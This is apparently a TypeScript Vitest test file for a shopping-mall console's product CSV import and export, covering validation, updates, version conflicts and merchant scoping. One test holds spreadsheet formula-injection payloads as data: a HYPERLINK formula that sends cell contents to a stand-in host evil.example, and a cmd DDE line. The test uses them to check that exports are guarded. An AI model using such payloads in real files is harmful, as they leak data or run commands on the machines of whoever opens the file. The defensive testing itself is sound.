import { parse } from 'csv-parse/sync'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { openStaffMall, type ConsoleClient } from '../../../test/console-fixture.js'
import type { TestMall } from '../../../test/test-app.js'
import { CSV_COLUMNS } from './csv.js'

let mall: TestMall
let operator: ConsoleClient
let merchant: ConsoleClient

beforeAll(async () => {
  ;({ mall, operator, merchant } = await openStaffMall())
})
afterAll(() => mall.close())

const header = CSV_COLUMNS.join(',')
const row = (code: string, overrides: Partial<Record<(typeof CSV_COLUMNS)[number], string>> = {}) =>
  CSV_COLUMNS.map(
    (column) =>
      overrides[column] ??
      {
        code,
        merchant_id: '1',
        category_id: '1',
        name_en: `Mug ${code}`,
        name_hant: '杯',
        name_hans: '杯',
        price: '25.00',
        stock: '9',
        active: '1',
      }[column as string] ??
      '',
  ).join(',')

const count = async (code: string) =>
  (await mall.open.db.selectFrom('products').select('id').where('code', '=', code).execute()).length

describe('importing products as CSV', () => {
  it('previews a file with bad rows row by row and writes nothing, even when asked to', async () => {
    const csv = [header, row('CSV-1'), row('CSV-2', { price: 'free', category_id: '99999' }), row('CSV-1')].join('\n')
    const answer = await operator.call('POST', '/products/import', { csv, write: true })
    expect(answer.body).toMatchObject({ rows: 3, added: 3, written: false })
    expect(answer.body.errors).toEqual([
      { line: 3, field: 'price', message: 'Give an amount such as 12.50.' },
      { line: 3, field: 'category_id', message: 'Not one of the choices.' },
      { line: 4, field: 'code', message: 'Each choice code only once.' },
    ])
    expect(await count('CSV-1')).toBe(0)
  })

  it('adds new codes and changes known ones once every row is right', async () => {
    const first = await operator.call('POST', '/products/import', {
      csv: [header, row('CSV-3')].join('\n'),
      write: true,
    })
    expect(first.body).toMatchObject({ rows: 1, added: 1, changed: 0, errors: [], written: true })
    const second = await operator.call('POST', '/products/import', {
      csv: [header, row('CSV-3', { price: '30.00', stock: '4' }), row('CSV-4')].join('\n'),
      write: true,
    })
    expect(second.body).toMatchObject({ added: 1, changed: 1, written: true })
    const product = await mall.open.db
      .selectFrom('products')
      .innerJoin('stock', 'stock.product_id', 'products.id')
      .select(['price_cents', 'quantity'])
      .where('code', '=', 'CSV-3')
      .executeTakeFirstOrThrow()
    expect(product).toEqual({ price_cents: 3000, quantity: 4 })
  })

  it('moves on the version of a product never saved in the console, so a form opened before cannot undo it', async () => {
    const seeded = await mall.open.db
      .selectFrom('products')
      .leftJoin('product_versions', 'product_versions.product_id', 'products.id')
      .select(['products.id', 'products.code', 'products.merchant_id', 'products.category_id'])
      .where('product_versions.version', 'is', null)
      .orderBy('products.id')
      .executeTakeFirstOrThrow()
    const opened = (await operator.call('GET', `/products/${seeded.id}`)).body.product
    expect(opened.version).toBe(0)
    const imported = await operator.call('POST', '/products/import', {
      csv: [
        header,
        row(seeded.code, {
          merchant_id: String(seeded.merchant_id),
          category_id: String(seeded.category_id),
          price: '777.00',
          stock: '',
        }),
      ].join('\n'),
      write: true,
    })
    expect(imported.body).toMatchObject({ changed: 1, errors: [], written: true })
    const saved = await operator.call('PUT', `/products/${seeded.id}`, { ...opened, price: '1.00' })
    expect(saved.statusCode).toBe(409)
    expect(saved.body.current).toMatchObject({ price: '777.00', version: 1 })
  })

  it('exports what it imports, with markup kept as typed', async () => {
    await operator.call('POST', '/products/import', {
      csv: [header, row('CSV-5', { name_en: '"<b>Bold, ""quoted""</b>"' })].join('\n'),
      write: true,
    })
    const exported = await mall.app.inject({
      method: 'GET',
      url: '/console/api/products.csv',
      headers: { cookie: operator.cookie },
    })
    expect(exported.headers['content-type']).toMatch(/^text\/csv/)
    expect(exported.body).toContain('CSV-5,1,1,"<b>Bold, ""quoted""</b>"')
    const again = await operator.call('POST', '/products/import', { csv: exported.body })
    expect(again.body.errors).toEqual([])
  })

  it('exports texts a spreadsheet would run with a leading apostrophe, which the import takes off again', async () => {
    const names: [name: string, cell: string][] = [
      ['=HYPERLINK("http://evil.example/?x="&A1,"click")', `'=HYPERLINK("http://evil.example/?x="&A1,"click")`],
      ["+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"],
      ['-2+3', "'-2+3"],
      ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
      ["'=looks guarded", "''=looks guarded"],
      ["''", "'''"],
      ["'Tis the season", "'Tis the season"],
      ['Plain = fine', 'Plain = fine'],
    ]
    const { db } = mall.open
    await db
      .insertInto('products')
      .values(
        names.map(([name], i) => ({
          code: `CSV-F${i}`,
          merchant_id: 1,
          category_id: 1,
          name_en: name,
          name_hant: name,
          name_hans: name,
          desc_en: name,
          price_cents: 1250,
          arrival: 900 + i,
        })),
      )
      .execute()
    const exported = await mall.app.inject({
      method: 'GET',
      url: '/console/api/products.csv',
      headers: { cookie: operator.cookie },
    })
    const cells = parse(exported.body, { columns: true, bom: true }) as Record<string, string>[]
    for (const [i, [, cell]] of names.entries()) {
      const exportedRow = cells.find((r) => r.code === `CSV-F${i}`)
      expect([exportedRow?.name_en, exportedRow?.desc_en, exportedRow?.price]).toEqual([cell, cell, '12.50'])
    }
    const codes = names.map((_, i) => `CSV-F${i}`)
    const stored = () =>
      db
        .selectFrom('products')
        .select(['code', 'name_en', 'desc_en'])
        .where('code', 'in', codes)
        .orderBy('code')
        .execute()
    const before = await stored()
    await db.updateTable('products').set({ name_en: 'overwritten', desc_en: '' }).where('code', 'in', codes).execute()
    const again = await operator.call('POST', '/products/import', { csv: exported.body, write: true })
    expect(again.body).toMatchObject({ errors: [], written: true })
    expect(await stored()).toEqual(before)
  })

  it('refuses a negative number whether or not it comes guarded', async () => {
    for (const price of ['-5.00', "'-5.00"]) {
      const answer = await operator.call('POST', '/products/import', {
        csv: [header, row('CSV-N', { price })].join('\n'),
      })
      expect(answer.body.errors).toEqual([{ line: 2, field: 'price', message: 'Give an amount such as 12.50.' }])
    }
  })

  it('keeps a merchant’s staff member to their own merchant', async () => {
    const answer = await merchant.call('POST', '/products/import', {
      csv: [header, row('CSV-3'), row('CSV-6')].join('\n'),
      write: true,
    })
    expect(answer.body.errors).toEqual([{ line: 2, field: 'code', message: 'Another product has this code.' }])
    const own = await merchant.call('POST', '/products/import', { csv: [header, row('CSV-6')].join('\n'), write: true })
    expect(own.body.written).toBe(true)
    const saved = await mall.open.db
      .selectFrom('products')
      .select('merchant_id')
      .where('code', '=', 'CSV-6')
      .executeTakeFirstOrThrow()
    expect(saved.merchant_id).toBe(2)
  })

  it('tells the line of a file that is not CSV', async () => {
    const answer = await operator.call('POST', '/products/import', { csv: `${header}\n"unclosed,1` })
    expect(answer.body.errors).toHaveLength(1)
    expect(answer.body.written).toBe(false)
  })
})
